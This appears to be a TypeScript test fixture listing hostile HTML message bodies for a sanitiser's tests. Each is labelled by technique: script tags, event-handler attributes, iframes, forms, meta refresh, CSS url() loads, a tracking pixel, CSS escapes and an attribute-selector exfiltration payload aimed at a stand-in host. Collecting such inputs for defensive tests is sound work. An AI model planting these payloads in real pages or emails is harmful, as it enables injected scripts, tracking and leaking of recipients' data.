// Message bodies that try to run, submit, navigate or fetch, for the sanitiser's tables.
export const R = 'https://remote.test/p.png';

/** Hostile bodies: after sanitising with images off nothing of them may run, submit, navigate or fetch. */
export const HOSTILE: Array<[string, string]> = [
  ['script', `<p>hi</p><script>window.x=1</script>`],
  ['on* attribute', `<p onclick="x()" onmouseover="y()">hi</p><img src="data:image/png;base64,AA==" onerror="z()">`],
  ['svg onload', `<svg onload="x()"><circle r="1"/></svg>`],
  ['iframe', `<iframe src="${R}"></iframe>`],
  ['object and embed', `<object data="${R}"></object><embed src="${R}">`],
  ['form with a button', `<form action="${R}"><input name="a" value="b"><button formaction="${R}">Go</button></form>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${R}">`],
  ['base href', `<base href="https://remote.test/"><img src="p.png">`],
  ['link stylesheet', `<link rel="stylesheet" href="https://remote.test/s.css">`],
  ['css url() in attribute', `<div style="background:url(${R})">x</div>`],
  ['css url() in block', `<style>body{background-image:url("${R}")}</style><p>x</p>`],
  ['@import', `<style>@import url(https://remote.test/s.css); @import "https://remote.test/t.css";</style>`],
  ['@font-face', `<style>@font-face{font-family:x;src:url(https://remote.test/f.woff)}</style>`],
  ['attribute-selector exfiltration', `<style>a[href^="https://bank"]{background:url(https://remote.test/leak?a)}</style><a href="https://bank.test">x</a>`],
  ['srcset', `<img srcset="${R} 1x, https://remote.test/q.png 2x">`],
  ['background=', `<table background="${R}"><tr><td background="${R}">x</td></tr></table>`],
  ['picture', `<picture><source srcset="${R}"><img src="${R}"></picture>`],
  ['1x1 pixel', `<img src="https://remote.test/pixel.gif?id=1" width="1" height="1">`],
  ['upper-case IMG', `<IMG SRC="${R}">`],
  ['svg image and use', `<svg><image href="${R}"/><use xlink:href="https://remote.test/s.svg#a"/></svg>`],
  ['css escapes', `<div style="background:\\75 rl(${R})">x</div>`],
  ['image-set', `<div style="background-image:image-set('${R}' 1x)">x</div>`],
  ['video poster', `<video poster="${R}" src="${R}"></video>`],
];
